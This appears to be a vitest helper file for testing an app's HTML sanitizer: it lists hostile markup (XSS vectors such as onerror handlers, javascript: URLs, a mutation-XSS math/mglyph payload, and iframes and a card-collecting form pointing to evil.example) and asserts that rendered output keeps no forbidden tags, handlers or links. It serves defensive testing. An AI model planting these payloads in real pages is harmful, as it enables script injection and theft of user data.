// Markup a hostile or broken server could keep in any rich-text source, and the check that what the
// app rendered of it can run nothing, link nowhere and frame nothing.
import { expect } from 'vitest'

/** Hostile markup as a server might keep it: raw, and with its angle brackets encoded. */
export const HOSTILE = [
  '<img src=x onerror="window.__pwned=1">',
  '<script>window.__pwned=1</script>',
  '<a href="javascript:window.__pwned=1">tap</a>',
  '<A HREF="javascript:window.__pwned=1">TAP</A>',
  '<iframe src="https://evil.example/"></iframe>',
  '<form action="https://evil.example/"><input name="card"><button>go</button></form>',
  '<svg onload="window.__pwned=1"><circle r="4"/></svg>',
  '<img src="javascript:window.__pwned=1">',
  '<video src="javascript:window.__pwned=1" poster="javascript:1"><source src="data:text/html,x"></video>',
  '<div onclick="window.__pwned=1" onmouseover="window.__pwned=1">hover</div>',
  '<style>body{display:none}</style>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">',
  '<p style="color:red" data-x="1" id="app" class="van-overlay">ok</p>',
].join('\n')

export const ENCODED_HOSTILE = HOSTILE.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;')

const FORBIDDEN = [
  'script',
  'iframe',
  'form',
  'input',
  'button',
  'svg',
  'style',
  'object',
  'embed',
  'meta',
  'base',
  'link',
  'a',
  'math',
]

/** Fails unless the markup, once in a document, can run nothing, link nowhere and frame nothing. */
export function expectInert(root: Element): void {
  for (const tag of FORBIDDEN) expect(root.querySelectorAll(tag), tag).toHaveLength(0)
  for (const el of root.querySelectorAll('*')) {
    for (const attr of Array.from(el.attributes)) {
      expect(attr.name.startsWith('on'), `${el.tagName} ${attr.name}`).toBe(false)
      expect(['href', 'action', 'id', 'class', 'data-x']).not.toContain(attr.name)
      if (attr.name === 'src' || attr.name === 'poster')
        expect(attr.value, `${el.tagName} ${attr.name}`).toMatch(/^(https?:\/\/|data:image\/)/i)
    }
  }
  expect(root.innerHTML).not.toMatch(/javascript:/i)
}
